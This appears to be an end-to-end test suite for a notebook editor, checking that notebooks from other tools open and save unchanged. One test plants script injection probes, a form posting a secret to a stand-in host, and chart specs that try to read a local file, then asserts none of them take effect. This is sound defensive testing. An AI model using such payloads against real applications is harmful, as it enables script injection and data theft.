/**
 * What comes from outside: hostile outputs that try to run code, navigate, submit or read local
 * files; files from other tools that must come back unchanged where nobody edited them; and a kernel
 * that floods one cell with flushed prints while the user types in another.
 */
import { afterEach, expect, onTestFailed, test } from "vitest";
import { execFileSync } from "node:child_process";
import { readFileSync, statSync, writeFileSync } from "node:fs";
import { join } from "node:path";
import type { Locator, Page } from "playwright-core";
import { failureScreenshot, openFolder, pickKernel, startZarvo, treeItem, type Session } from "./harness";
import { parseNotebook } from "../src/notebook/format/parse";
import { serializeNotebook } from "../src/notebook/format/serialize";

let session: Session | undefined;

/** Kernels start slowly on a loaded machine. */
const KERNEL_SCENARIO_MS = 240_000;

afterEach(async () => {
  await session?.close();
  session = undefined;
}, KERNEL_SCENARIO_MS);

/** Starts the application on an empty workspace; `files` are written before the folder is opened. */
async function start(name: string): Promise<Session> {
  session = await startZarvo({ dialogs: ({ workspace }) => [workspace] });
  const current = session;
  onTestFailed(async () => {
    await failureScreenshot(current.page, name);
    console.error(`page errors: ${current.pageErrors.join("\n")}\nhost: ${current.stderr().slice(-3000)}`);
  });
  return current;
}

async function openNotebook(s: Session, name: string): Promise<Page> {
  await openFolder(s);
  await treeItem(s, name).click();
  await s.page.getByTestId("notebook-view").waitFor();
  return s.page;
}

const EDIT = "\n# edited";

/**
 * Checks that opening changed nothing, then appends a comment to a code cell (the first unless
 * given; saving needs an edit) and saves with the key binding until the file on disk was replaced.
 */
async function editAndSave(page: Page, path: string, cell: Locator = page.getByTestId("code-cell").first()) {
  await page.getByTestId("markdown-cell").first().locator(".ProseMirror").waitFor();
  await cell.locator(".cm-content").waitFor();
  await expect(page.getByLabel("Unsaved changes").count()).resolves.toBe(0);
  const before = statSync(path);
  await cell.locator(".cm-content").click();
  await page.keyboard.press("Control+End");
  await page.keyboard.type(EDIT);
  await page.getByLabel("Unsaved changes").waitFor();
  await page.getByTestId("notebook-view").locator("[data-notebook-scroll]").focus();
  await page.keyboard.press("Control+s");
  await page.getByLabel("Unsaved changes").waitFor({ state: "detached" });
  await expect
    .poll(() => {
      const now = statSync(path);
      return now.ino !== before.ino || now.mtimeMs !== before.mtimeMs;
    })
    .toBe(true);
}

const python = (script: string, ...args: string[]) =>
  execFileSync("/usr/bin/python3", ["-c", script, ...args], { encoding: "utf8", stdio: "pipe" });

/** nbformat's own validator accepts the file. */
const validate = (path: string) =>
  python("import nbformat, sys; nbformat.validate(nbformat.read(sys.argv[1], 4))", path);

/**
 * nbformat reads both files as the same notebook, apart from the cell ids and minor version that
 * writing ids brings, once the original's first code cell has the edit.
 */
const SAME_NOTEBOOK = `
import json, sys, nbformat
def load(p, edit=None):
    nb = nbformat.read(p, 4)
    if edit:
        code = next(c for c in nb.cells if c.cell_type == "code")
        code.source += edit
    nb.pop("nbformat_minor")
    for c in nb.cells:
        c.pop("id", None)
    return json.loads(json.dumps(nb, sort_keys=True))
a, b = load(sys.argv[1], sys.argv[3]), load(sys.argv[2])
if a != b:
    sys.exit("differ:\\n%s\\n%s" % (json.dumps(a, indent=1, sort_keys=True), json.dumps(b, indent=1, sort_keys=True)))
`;

test("a hostile notebook runs no script, navigates nowhere, submits nothing and reads no file", async () => {
  const s = await start("hostile");
  const { page, workspace } = s;
  const secret = join(workspace, "secret.csv");
  writeFileSync(secret, "a,b\n1,2\n");
  const origin = new URL(s.url).origin;

  // Everything the page asks for, and every call the page makes to the host, from a fresh load on.
  const requests: string[] = [];
  const sent: string[] = [];
  page.on("request", (r) => requests.push(r.url()));
  page.on("websocket", (ws) => ws.on("framesent", (f) => typeof f.payload === "string" && sent.push(f.payload)));
  await page.reload();

  const html = [
    "<script>window.__pwned = 'script'</script>",
    '<img src="nowhere.png" onerror="window.__pwned = \'onerror\'">',
    '<a id="away" href="https://example.com/away">away</a>',
    '<a id="popup" href="https://example.com/popup" target="_blank">popup</a>',
    '<form id="steal" action="https://example.com/steal" method="post"><input name="q" value="secret"><button id="go">go</button></form>',
    '<iframe src="https://example.com/frame"></iframe>',
    '<svg><a href="javascript:window.__pwned=\'svg\'"><text id="svglink" y="20">svg link</text></a></svg>',
  ].join("");
  const vegaLite = (url: string) => ({
    "application/vnd.vegalite.v5+json": {
      $schema: "https://vega.github.io/schema/vega-lite/v5.json",
      data: { url, format: { type: "csv" } },
      mark: "bar",
      encoding: { x: { field: "a", type: "quantitative" }, y: { field: "b", type: "quantitative" } },
    },
  });
  const display = (data: Record<string, unknown>) => ({ output_type: "display_data", data, metadata: {} });
  const vegaUrls = [`file://${secret}`, "secret.csv", `${origin}/asset/${encodeURIComponent(secret)}`];
  writeFileSync(
    join(workspace, "hostile.ipynb"),
    JSON.stringify({
      cells: [
        {
          cell_type: "code",
          id: "h",
          source: "",
          metadata: {},
          execution_count: 1,
          outputs: [display({ "text/html": html, "text/plain": "html" })],
        },
        {
          cell_type: "code",
          id: "v",
          source: "",
          metadata: {},
          execution_count: 2,
          outputs: vegaUrls.map((u) => display(vegaLite(u))),
        },
        {
          cell_type: "markdown",
          id: "m",
          source:
            "Text <img src=\"nowhere2.png\" onerror=\"window.__pwned = 'markdown'\"> <script>window.__pwned = 'md script'</script>",
          metadata: {},
        },
      ],
      metadata: {},
      nbformat: 4,
      nbformat_minor: 5,
    }),
  );

  await openNotebook(s, "hostile.ipynb");
  const pageUrl = page.url();
  const output = page.getByTestId("code-cell").nth(0).locator(".notebook-html-output");
  await output.waitFor();
  await output.locator("#away").click();
  await output.locator("#popup").click();
  await output.locator("#go").click();
  await output.locator("#svglink").click();
  await output.locator("#steal").evaluate((form) => (form as HTMLFormElement).requestSubmit());

  const charts = page.getByTestId("code-cell").nth(1).locator('[data-output="vega"]');
  await expect
    .poll(() => charts.allTextContents(), { timeout: 30_000 })
    .toEqual(vegaUrls.map(() => expect.stringMatching(/^Vega render error: /)));

  // Web links went to the opener (which this host only records) and nowhere else.
  await expect.poll(() => sent.filter((f) => f.includes("plugin:opener|open_url")).length).toBe(2);
  const opened = sent.filter((f) => f.includes("plugin:opener|open_url")).map((f) => JSON.stringify(f));
  expect(opened.join()).toContain("https://example.com/away");
  expect(opened.join()).toContain("https://example.com/popup");
  expect(page.url()).toBe(pageUrl);
  expect(page.context().pages()).toHaveLength(1);

  await expect(page.evaluate(() => (window as unknown as { __pwned?: string }).__pwned)).resolves.toBeUndefined();
  await expect(
    output.evaluate((el) => el.shadowRoot!.querySelectorAll("script, iframe, [onerror], [href^='javascript']").length),
  ).resolves.toBe(0);
  await expect(
    page.locator('[data-testid="markdown-cell"] script, [data-testid="markdown-cell"] [onerror]').count(),
  ).resolves.toBe(0);

  // Neither the form's target, the frame nor any form of the local file was ever asked for.
  const leaked = [...requests, ...s.blockedRequests].filter((u) => u.includes("example.com") || u.includes("secret"));
  expect(leaked).toEqual([]);
  expect(sent.filter((f) => f.includes("secret.csv"))).toEqual([]);
});

// Files as other tools write them: texts as line arrays, no ids before 4.5, attachments, HTML and
// fenced code in Markdown, metadata this application does not know.
const markdownWithHtml = [
  "# Title\n",
  "\n",
  'Some <b>bold</b> and <span style="color:red">red</span>.\n',
  "\n",
  "```python\n",
  "def f(x):\n",
  "    return x  # kept\n",
  "```\n",
  "\n",
  "* one\n",
  "* two",
];
const codeCell = (extra: Record<string, unknown> = {}) => ({
  cell_type: "code",
  execution_count: 7,
  metadata: { collapsed: false, scrolled: true, tags: ["t"] },
  outputs: [
    { output_type: "stream", name: "stdout", text: ["line 1\n", "line 2\n"] },
    {
      output_type: "execute_result",
      execution_count: 7,
      metadata: {},
      data: { "text/plain": ["<table>\n", "rows"], "text/html": ["<table>\n", "<tr><td>1</td></tr>\n", "</table>"] },
    },
    { output_type: "error", ename: "ValueError", evalue: "bad", traceback: ["\u001b[31mValueError\u001b[0m: bad"] },
  ],
  source: ["import os\n", "print('line 1')\n", "print('line 2')"],
  ...extra,
});
const language = {
  kernelspec: { name: "python3", display_name: "Python 3", language: "python" },
  language_info: { name: "python", version: "3.11.2" },
};

const FOREIGN: { name: string; file: object; indent: number }[] = [
  {
    name: "v40.ipynb",
    indent: 1,
    file: {
      cells: [
        { cell_type: "markdown", metadata: {}, source: markdownWithHtml },
        codeCell(),
        { cell_type: "raw", metadata: {}, source: ["raw\n", "text"] },
      ],
      metadata: language,
      nbformat: 4,
      nbformat_minor: 0,
    },
  },
  {
    name: "v44.ipynb",
    indent: 2,
    file: {
      cells: [
        {
          cell_type: "markdown",
          metadata: { tags: [] },
          source: [...markdownWithHtml, "\n", "\n", "![pic](attachment:pic.png)"],
          attachments: {
            "pic.png": {
              "image/png":
                "iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mNk+M9QDwADhgGAWjR9awAAAABJRU5ErkJggg==",
            },
          },
        },
        codeCell({
          outputs: [
            {
              output_type: "display_data",
              metadata: { "image/png": { width: 20 } },
              data: {
                "image/png":
                  "iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mNk+M9QDwADhgGAWjR9awAAAABJRU5ErkJggg==\n",
                "text/plain": ["<Figure>"],
              },
            },
          ],
        }),
      ],
      metadata: { ...language, toc: { number_sections: true } },
      nbformat: 4,
      nbformat_minor: 4,
    },
  },
];

test.each(FOREIGN)(
  "$name from another tool opens unchanged and saves with one edit as the same notebook otherwise",
  async ({ name, file, indent }) => {
    const s = await start(name);
    const path = join(s.workspace, name);
    const original = join(s.home, name);
    const text = JSON.stringify(file, null, indent) + "\n";
    writeFileSync(path, text);
    writeFileSync(original, text);
    validate(original);

    const page = await openNotebook(s, name);
    await editAndSave(page, path);
    validate(path);
    python(SAME_NOTEBOOK, original, path, EDIT);
    const saved = JSON.parse(readFileSync(path, "utf8"));
    expect(saved.nbformat_minor).toBe(5);
    // Untouched Markdown keeps its exact text, HTML and fenced code included.
    expect(saved.cells[0].source).toBe((file as { cells: { source: string[] }[] }).cells[0].source.join(""));
    expect(new Set(saved.cells.map((c: { id: string }) => c.id)).size).toBe(saved.cells.length);
  },
);

test("a notebook in the form this application writes comes back byte for byte apart from its one edit", async () => {
  const s = await start("canonical");
  const name = "canonical.ipynb";
  const path = join(s.workspace, name);
  const parsed = parseNotebook(JSON.stringify(FOREIGN[1].file));
  if (!parsed.ok) throw new Error(parsed.error);
  const text = serializeNotebook(parsed.model, parsed.meta, parsed.outputs);
  writeFileSync(path, text);
  const page = await openNotebook(s, name);
  await editAndSave(page, path);
  const source = JSON.stringify("import os\nprint('line 1')\nprint('line 2')");
  expect(text).toContain(source);
  expect(readFileSync(path, "utf8")).toBe(text.replace(source, JSON.stringify(JSON.parse(source) + EDIT)));
  validate(path);
});

test("counts another tool left empty stay empty when the notebook is saved", async () => {
  const s = await start("stripped-counts");
  const name = "stripped.ipynb";
  const path = join(s.workspace, name);
  // As a tool that strips counts but keeps outputs leaves a notebook: keys sorted, one-space indent.
  const result = { data: { "text/plain": ["2"] }, execution_count: null, metadata: {}, output_type: "execute_result" };
  const cells = [
    { cell_type: "markdown", id: "m", metadata: {}, source: ["# Stripped"] },
    { cell_type: "code", execution_count: null, id: "a", metadata: {}, outputs: [], source: ["x = 1"] },
    { cell_type: "code", execution_count: null, id: "b", metadata: {}, outputs: [result], source: ["1 + 1"] },
  ];
  writeFileSync(path, JSON.stringify({ cells, metadata: language, nbformat: 4, nbformat_minor: 5 }, null, 1) + "\n");
  const page = await openNotebook(s, name);
  await page.getByTestId("code-cell").nth(1).locator('[data-output="text"]').first().waitFor();
  await editAndSave(page, path);
  await expect(page.getByTestId("gutter").allTextContents()).resolves.toEqual(["", ""]);
  validate(path);
  const saved = JSON.parse(readFileSync(path, "utf8")).cells;
  expect(saved.map((c: { execution_count?: unknown }) => c.execution_count)).toEqual([undefined, null, null]);
  expect(saved[2].outputs).toEqual([result]);
});

test("integers past what a number holds exactly keep their digits through open and save", async () => {
  const s = await start("long-integers");
  const name = "ids.ipynb";
  const path = join(s.workspace, name);
  const big = "12345678901234567890";
  const result = { output_type: "execute_result", execution_count: 1, data: { "application/json": { id: 0 } } };
  const cells = [
    { cell_type: "markdown", id: "m", source: "# Ids", metadata: {} },
    {
      cell_type: "code",
      id: "c",
      source: "f()",
      outputs: [{ ...result, metadata: {} }],
      execution_count: 1,
      metadata: { run: 0 },
    },
  ];
  const text = (
    JSON.stringify({ cells, metadata: { ...language, origin: 0 }, nbformat: 4, nbformat_minor: 5 }, null, 1) + "\n"
  )
    .replace('"id": 0', `"id": ${big}`)
    .replace('"run": 0', `"run": -${big}`)
    .replace('"origin": 0', '"origin": 9007199254740993');
  writeFileSync(path, text);
  const page = await openNotebook(s, name);
  await editAndSave(page, path);
  expect(readFileSync(path, "utf8")).toBe(text.replace('"source": "f()"', `"source": ${JSON.stringify("f()" + EDIT)}`));
  validate(path);
});

test("a Markdown cell turned raw and back still shows and saves the image its attachment holds", async () => {
  const s = await start("convert-attachments");
  const name = "convert.ipynb";
  const path = join(s.workspace, name);
  const png = "iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mNk+M9QDwADhgGAWjR9awAAAABJRU5ErkJggg==";
  const markdown = {
    cell_type: "markdown",
    id: "m",
    metadata: {},
    source: ["A picture:\n", "\n", "![pic](attachment:pic.png)"],
    attachments: { "pic.png": { "image/png": png } },
  };
  writeFileSync(path, JSON.stringify({ cells: [markdown], metadata: language, nbformat: 4, nbformat_minor: 5 }));
  const page = await openNotebook(s, name);
  const image = page.getByTestId("markdown-cell").locator(`img[src="data:image/png;base64,${png}"]`);
  await image.waitFor();
  await page.getByTestId("markdown-cell").locator(".ProseMirror p").first().click();
  await page.keyboard.press("Escape");
  await page.locator('[data-notebook-scroll][data-command-mode="true"]:focus').waitFor();
  await page.keyboard.press("r");
  await page.getByLabel("Raw cell").waitFor();
  await page.keyboard.press("m");
  await image.waitFor();
  await page.keyboard.press("Control+s");
  await page.getByLabel("Unsaved changes").waitFor({ state: "detached" });
  validate(path);
  const [saved] = JSON.parse(readFileSync(path, "utf8")).cells;
  expect(saved).toMatchObject({ cell_type: "markdown", attachments: markdown.attachments });
  expect(saved.source.trim()).toBe(markdown.source.join(""));
});

test("outputs another tool saved hidden open collapsed, and the hidden flags stay in the file", async () => {
  const s = await start("hidden-outputs");
  const name = "hidden.ipynb";
  const path = join(s.workspace, name);
  const hidden = { jupyter: { source_hidden: true, outputs_hidden: true } };
  const code = (id: string, metadata: object) => ({
    cell_type: "code",
    id,
    metadata,
    execution_count: 1,
    source: `print("${id}")`,
    outputs: [{ output_type: "stream", name: "stdout", text: `${id}\n` }],
  });
  const cells = [
    { cell_type: "markdown", id: "m", metadata: {}, source: "# Hidden" },
    code("h", hidden),
    code("s", {}),
  ];
  writeFileSync(path, JSON.stringify({ cells, metadata: language, nbformat: 4, nbformat_minor: 5 }));
  const page = await openNotebook(s, name);
  const [h, shown] = [page.locator('[data-cell-id="h"]'), page.locator('[data-cell-id="s"]')];
  await expect.poll(() => shown.locator('[data-output="stream"]').textContent()).toBe("s\n");
  await expect(h.locator("[data-output]").count()).resolves.toBe(0);
  await h.getByRole("button", { name: "Expand" }).click();
  await expect.poll(() => h.locator('[data-output="stream"]').textContent()).toBe("h\n");
  await editAndSave(page, path, shown);
  validate(path);
  const saved = JSON.parse(readFileSync(path, "utf8")).cells;
  expect(saved.map((c: { metadata: object }) => c.metadata)).toEqual([{}, hidden, {}]);
});

test(
  "a source another tool saved hidden opens behind a bar, runs as it stands, and its flag stays in the file",
  async () => {
    const s = await start("hidden-source");
    const name = "hidden-source.ipynb";
    const path = join(s.workspace, name);
    const sourceHidden = { jupyter: { source_hidden: true } };
    const bothHidden = { jupyter: { source_hidden: true, outputs_hidden: true } };
    const code = (id: string, metadata: object, source: string) => ({
      cell_type: "code",
      id,
      metadata,
      execution_count: 1,
      source,
      outputs: [{ output_type: "stream", name: "stdout", text: `old ${id}\n` }],
    });
    const cells = [
      { cell_type: "markdown", id: "m", metadata: {}, source: "# Hidden" },
      code("h", sourceHidden, 'print("h" * 2)'),
      code("b", bothHidden, "x = 1\ny = 2"),
      code("s", {}, 'print("s")'),
    ];
    writeFileSync(path, JSON.stringify({ cells, metadata: language, nbformat: 4, nbformat_minor: 5 }));
    const page = await openNotebook(s, name);
    const [h, b, shown] = ["h", "b", "s"].map((id) => page.locator(`[data-cell-id="${id}"]`));
    await shown.locator(".cm-content").waitFor();
    for (const cell of [h, b]) await expect(cell.getByTestId("cell-source").count()).resolves.toBe(0);
    await expect(h.getByTestId("cell-source-hidden").textContent()).resolves.toBe(" Source hidden (1 line)");
    await expect(b.getByTestId("cell-source-hidden").textContent()).resolves.toBe(" Source hidden (2 lines)");
    // Only the source is hidden where only the source is marked.
    await expect.poll(() => h.locator('[data-output="stream"]').textContent()).toBe("old h\n");
    await expect(b.locator("[data-output]").count()).resolves.toBe(0);

    await pickKernel(page);
    await h.getByTitle("Run cell").click();
    await expect.poll(() => h.locator('[data-output="stream"]').textContent(), { timeout: 60_000 }).toBe("hh\n");
    await expect(h.getByTestId("cell-source").count()).resolves.toBe(0);
    await h.getByTestId("cell-source-hidden").click();
    await expect.poll(() => h.locator(".cm-line").allTextContents()).toEqual(['print("h" * 2)']);

    // Entering a hidden source from command mode shows it with the cursor at its end.
    await b.getByTestId("gutter").click();
    await page.keyboard.press("Enter");
    await b.locator(".cm-content").waitFor();
    await page.keyboard.type("\nz = 3");
    await expect.poll(() => b.locator(".cm-line").allTextContents()).toEqual(["x = 1", "y = 2", "z = 3"]);

    // Hiding a source is the view's alone: the file keeps the metadata as read.
    await shown.hover();
    await shown.getByTitle("Hide source").click();
    await expect(shown.getByTestId("cell-source-hidden").textContent()).resolves.toBe(" Source hidden (1 line)");
    await page.getByTestId("notebook-view").locator("[data-notebook-scroll]").focus();
    await page.keyboard.press("Control+s");
    await page.getByLabel("Unsaved changes").waitFor({ state: "detached" });
    await expect.poll(() => JSON.parse(readFileSync(path, "utf8")).cells[2].source).toBe("x = 1\ny = 2\nz = 3");
    validate(path);
    const saved = JSON.parse(readFileSync(path, "utf8")).cells;
    expect(saved.map((c: { metadata: object }) => c.metadata)).toEqual([{}, sourceHidden, bothHidden, {}]);
    expect(saved.map((c: { source: string }) => c.source).slice(1)).toEqual([
      'print("h" * 2)',
      "x = 1\ny = 2\nz = 3",
      'print("s")',
    ]);
    expect(saved[1].outputs).toEqual([{ output_type: "stream", name: "stdout", text: "hh\n" }]);
  },
  KERNEL_SCENARIO_MS,
);

test("hidden sources and outputs stay with their cells through move, undo, copy, cut and paste, and save so", async () => {
  const s = await start("hidden-moves");
  const name = "hidden-moves.ipynb";
  const path = join(s.workspace, name);
  const sourceHidden = { jupyter: { source_hidden: true } };
  const outputsHidden = { jupyter: { outputs_hidden: true } };
  const code = (id: string, metadata: object) => ({
    cell_type: "code",
    id,
    metadata,
    execution_count: 1,
    source: `${id} = 1`,
    outputs: [{ output_type: "stream", name: "stdout", text: `${id}\n` }],
  });
  const cells = [
    { cell_type: "markdown", id: "m", metadata: {}, source: "# Moves" },
    code("h", sourceHidden),
    code("o", outputsHidden),
    code("s", {}),
  ];
  writeFileSync(path, JSON.stringify({ cells, metadata: language, nbformat: 4, nbformat_minor: 5 }));
  const page = await openNotebook(s, name);
  const cell = (id: string) => page.locator(`[data-cell-id="${id}"]`);
  await cell("s").locator(".cm-content").waitFor();
  const codeCells = page.getByTestId("code-cell");
  // Each code cell in order: its id, whether its source is hidden, and the outputs it shows.
  const shown = () =>
    codeCells.evaluateAll((all) =>
      all.map((c) => [
        c.getAttribute("data-cell-id"),
        c.querySelector('[data-testid="cell-source-hidden"]') !== null,
        [...c.querySelectorAll("[data-output]")].map((o) => o.textContent).join(""),
      ]),
    );
  const press = async (id: string, ...keys: string[]) => {
    await cell(id).getByTestId("gutter").click();
    for (const key of keys) await page.keyboard.press(key);
  };
  await expect.poll(shown).toEqual([
    ["h", true, "h\n"],
    ["o", false, ""],
    ["s", false, "s\n"],
  ]);

  await press("h", "Control+Shift+ArrowDown");
  await expect.poll(shown).toEqual([
    ["o", false, ""],
    ["h", true, "h\n"],
    ["s", false, "s\n"],
  ]);
  await page.keyboard.press("z");
  await expect.poll(shown).toEqual([
    ["h", true, "h\n"],
    ["o", false, ""],
    ["s", false, "s\n"],
  ]);

  // A pasted copy has a fresh id and the copied metadata, so its source opens hidden too.
  await press("h", "c", "v");
  await expect.poll(() => codeCells.count()).toBe(4);
  const copy = await codeCells.nth(1).getAttribute("data-cell-id");
  expect(copy).not.toBe("h");
  await expect.poll(() => shown().then((all) => all[1].slice(1))).toEqual([true, ""]);

  // Cut and pasted elsewhere, then both taken back: the cell is where it was, its outputs still collapsed.
  await press("o", "x");
  await expect.poll(() => codeCells.count()).toBe(3);
  await press("s", "v");
  await expect.poll(() => codeCells.count()).toBe(4);
  await page.keyboard.press("z");
  await page.keyboard.press("z");
  await expect.poll(shown).toEqual([
    ["h", true, "h\n"],
    [copy, true, ""],
    ["o", false, ""],
    ["s", false, "s\n"],
  ]);
  await cell("o").getByRole("button", { name: "Expand" }).click();
  await expect.poll(() => cell("o").locator('[data-output="stream"]').textContent()).toBe("o\n");

  await page.getByTestId("notebook-view").locator("[data-notebook-scroll]").focus();
  await page.keyboard.press("Control+s");
  await page.getByLabel("Unsaved changes").waitFor({ state: "detached" });
  await expect.poll(() => JSON.parse(readFileSync(path, "utf8")).cells.length).toBe(5);
  validate(path);
  const saved = JSON.parse(readFileSync(path, "utf8")).cells;
  expect(
    saved.map((c: { id: string; metadata: object; source: string }) => [c.id, c.metadata, c.source]).slice(1),
  ).toEqual([
    ["h", sourceHidden, "h = 1"],
    [copy, sourceHidden, "h = 1"],
    ["o", outputsHidden, "o = 1"],
    ["s", {}, "s = 1"],
  ]);
  expect(saved[0]).toMatchObject({ id: "m", metadata: {} });
  expect(saved[3].outputs).toEqual([{ output_type: "stream", name: "stdout", text: "o\n" }]);
});

test("a raw cell typed in keeps the format and attachments another tool gave it", async () => {
  const s = await start("raw-attachments");
  const name = "raw.ipynb";
  const path = join(s.workspace, name);
  const raw = {
    cell_type: "raw",
    id: "r",
    metadata: { format: "text/latex", raw_mimetype: "text/latex" },
    source: "\\section{A}",
    attachments: { "q.png": { "image/png": "QUJD" } },
  };
  writeFileSync(path, JSON.stringify({ cells: [raw], metadata: language, nbformat: 4, nbformat_minor: 5 }));
  const page = await openNotebook(s, name);
  await page.getByLabel("Raw cell").click();
  await page.keyboard.press("Control+End");
  await page.keyboard.type(" more");
  await page.getByLabel("Unsaved changes").waitFor();
  await page.getByTestId("notebook-view").locator("[data-notebook-scroll]").focus();
  await page.keyboard.press("Control+s");
  await page.getByLabel("Unsaved changes").waitFor({ state: "detached" });
  expect(JSON.parse(readFileSync(path, "utf8")).cells).toEqual([{ ...raw, source: "\\section{A} more" }]);
  validate(path);
});

test("a long notebook builds editors near the view only; far cells still edit and save intact", async () => {
  const s = await start("long");
  const cells = Array.from({ length: 160 }, (_, i) =>
    i % 2 === 0
      ? {
          cell_type: "markdown",
          id: `m${i}`,
          metadata: {},
          source: `## Part ${i}\n\nText with <b>html</b> and \`code\`.`,
        }
      : {
          cell_type: "code",
          id: `c${i}`,
          metadata: {},
          execution_count: i,
          source: `x = ${i}\nprint(x)`,
          outputs: [{ output_type: "stream", name: "stdout", text: `${i}\n` }],
        },
  );
  const path = join(s.workspace, "long.ipynb");
  writeFileSync(path, JSON.stringify({ cells, metadata: language, nbformat: 4, nbformat_minor: 5 }));
  const page = await openNotebook(s, "long.ipynb");
  await page.getByTestId("code-cell").first().locator(".cm-content").waitFor();
  await expect(page.getByTestId("code-cell").count()).resolves.toBe(80);
  const editors = await page.locator('[data-testid="code-cell"] .cm-editor').count();
  expect(editors).toBeGreaterThan(0);
  expect(editors).toBeLessThan(80);
  await expect(page.getByTestId("code-cell").last().locator(".cm-editor").count()).resolves.toBe(0);
  // Not built yet, the last cell already shows its source.
  await expect(page.getByTestId("code-cell").last().getByTestId("cell-source").textContent()).resolves.toBe(
    "x = 159\nprint(x)",
  );

  await page.locator("[data-notebook-scroll]").evaluate((el) => (el.scrollTop = el.scrollHeight));
  const last = page.getByTestId("code-cell").last();
  await last.locator(".cm-content").waitFor();
  await last.locator('[data-output="stream"]').waitFor();
  await editAndSave(page, path, last);
  validate(path);
  const saved = JSON.parse(readFileSync(path, "utf8"));
  expect(saved.cells.at(-1).source).toBe(`x = 159\nprint(x)${EDIT}`);
  expect(saved.cells.slice(0, -1).map((c: { source: string }) => c.source)).toEqual(
    cells.slice(0, -1).map((c) => c.source),
  );
  expect(saved.cells.slice(0, -1).map((c: { outputs?: unknown }) => c.outputs)).toEqual(
    cells.slice(0, -1).map((c) => c.outputs),
  );
});

const LINES = 20_000;
const TYPED = "total = sum(range(10))  # typed while the flood runs\nprint(total)";

test(
  "twenty thousand flushed prints all arrive while another cell is edited",
  async () => {
    const notebook = {
      cells: [
        { cell_type: "code", id: "typing", source: "", metadata: {}, outputs: [], execution_count: null },
        {
          cell_type: "code",
          id: "flood",
          source: "",
          metadata: {},
          outputs: [],
          execution_count: null,
        },
      ],
      metadata: { kernelspec: { name: "python3", display_name: "Python 3", language: "python" } },
      nbformat: 4,
      nbformat_minor: 5,
    };
    const s = await start("flood");
    // The flood goes on until the typing is done (and at least LINES lines), however slow either is on
    // a busy machine; then it says how many lines it printed.
    const typedMark = join(s.workspace, "typed");
    const printedMark = join(s.workspace, "printed");
    notebook.cells[1].source = [
      "import os, time",
      "i = 0",
      `while i < ${LINES} or not os.path.exists(${JSON.stringify(typedMark)}):`,
      "    print(i, flush=True)",
      "    i += 1",
      `    if i >= ${LINES}:`,
      "        time.sleep(0.001)",
      `with open(${JSON.stringify(printedMark)}, "w") as f:`,
      "    f.write(str(i))",
    ].join("\n");
    writeFileSync(join(s.workspace, "flood.ipynb"), JSON.stringify(notebook));
    const page = await openNotebook(s, "flood.ipynb");
    await pickKernel(page);

    // The edited cell sits above the flood, so the growing output never moves it.
    const typing = page.getByTestId("code-cell").nth(0);
    const flood = page.getByTestId("code-cell").nth(1);
    await flood.getByTitle("Run cell").click();
    await flood.locator('[data-output="stream"]').first().waitFor({ timeout: 30_000 });
    await typing.locator(".cm-content").click();
    await page.keyboard.type(TYPED, { delay: 5 });
    // The typing must have happened while the cell still ran, or the test shows nothing.
    const typedWhileRunning = await flood.getByTestId("cell-duration").count();
    writeFileSync(typedMark, "");

    await flood.getByTestId("cell-duration").waitFor({ timeout: 180_000 });
    const printed = Number(readFileSync(printedMark, "utf8"));
    expect(printed).toBeGreaterThanOrEqual(LINES);
    // A flooded cell draws what arrived a little later, never every line the moment its run ends.
    const drawn = async () => (await flood.locator('[data-output="stream"]').allTextContents()).join("");
    await expect.poll(async () => (await drawn()).split("\n").length - 1, { timeout: 60_000 }).toBe(printed);
    const streamed = await drawn();
    const lines = streamed.split("\n");
    expect(lines.pop()).toBe("");
    expect(lines.length).toBe(printed);
    expect(lines.at(-1)).toBe(String(printed - 1));
    expect(lines.every((line, i) => line === String(i))).toBe(true);

    const typed = await typing.locator(".cm-line").allTextContents();
    expect(typed.join("\n")).toBe(TYPED);
    expect(typedWhileRunning).toBe(0);
    const source = await flood.locator(".cm-line").allTextContents();
    expect(source.join("\n")).toBe(notebook.cells[1].source);

    // Saved, the flood is a notebook nbformat accepts, its chunks kept as stream outputs in order.
    const path = join(s.workspace, "flood.ipynb");
    await page.getByTestId("notebook-view").locator("[data-notebook-scroll]").focus();
    await page.keyboard.press("Control+s");
    await page.getByLabel("Unsaved changes").waitFor({ state: "detached" });
    validate(path);
    const saved: Array<{ output_type: string; name: string; text: string }> = JSON.parse(readFileSync(path, "utf8"))
      .cells[1].outputs;
    expect(saved.every((o) => o.output_type === "stream" && o.name === "stdout")).toBe(true);
    expect(saved.map((o) => o.text).join("")).toBe(streamed);
  },
  KERNEL_SCENARIO_MS,
);
